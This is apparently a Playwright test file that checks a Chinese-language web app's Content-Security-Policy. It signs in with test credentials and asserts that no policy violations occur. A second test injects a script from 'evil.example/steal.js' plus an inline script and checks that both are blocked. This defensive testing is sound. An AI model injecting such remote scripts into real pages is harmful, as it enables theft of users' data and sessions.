import { expect, type Page, test } from '@playwright/test';
import { resetGateway } from './support/app';

/** Policy violations the page reports, collected from the moment it loads. */
async function watchViolations(page: Page): Promise<() => Promise<string[]>> {
  await page.addInitScript(() => {
    const seen: string[] = [];
    Reflect.set(window, '__violations', seen);
    document.addEventListener('securitypolicyviolation', (e) =>
      seen.push(`${e.effectiveDirective} ${e.blockedURI}`),
    );
  });
  return () => page.evaluate(() => [...(Reflect.get(window, '__violations') as string[])]);
}

test.beforeEach(async ({ page }) => {
  await resetGateway(page);
  // The update offer may come at any time of a run; it is answered wherever it shows.
  const offer = page.getByRole('dialog').filter({ hasText: /有新版本：/ });
  await page.addLocatorHandler(offer, async () => {
    await offer.getByRole('button', { name: '取消' }).click();
  });
});

test('the app signs in and shows its home page under its content policy, with no violation', async ({
  page,
}) => {
  const violations = await watchViolations(page);
  await page.goto('/');
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain("script-src 'self'");
  expect(policy).toContain("object-src 'none'");
  await page.getByPlaceholder('账号').fill('13800000001');
  await page.getByPlaceholder('密码').fill('owner123');
  await page.getByLabel('同意隐私政策').click();
  await page.getByText('登录', { exact: true }).click();
  await expect(page.getByTestId('hot-news').getByRole('button')).toHaveCount(3);
  await expect(page.getByTestId('home-banners').locator('img').first()).toBeVisible();
  await page.getByTestId('hot-news').getByRole('button').first().click();
  await expect(page.locator('.html-view')).toContainText('装载机');
  expect(await violations()).toEqual([]);
});

test('an injected remote or inline script is refused', async ({ page }) => {
  const violations = await watchViolations(page);
  await page.goto('/');
  await expect(page.getByPlaceholder('账号')).toBeVisible();
  await page.evaluate(() => {
    const remote = document.createElement('script');
    remote.src = 'https://evil.example/steal.js';
    document.head.append(remote);
    const inline = document.createElement('script');
    inline.textContent = 'window.__injected = true';
    document.head.append(inline);
  });
  await expect
    .poll(violations)
    .toEqual(
      expect.arrayContaining([
        expect.stringMatching(/^script-src-elem https:\/\/evil\.example/),
        'script-src-elem inline',
      ]),
    );
  expect(await page.evaluate(() => Reflect.get(window, '__injected'))).toBeUndefined();
});
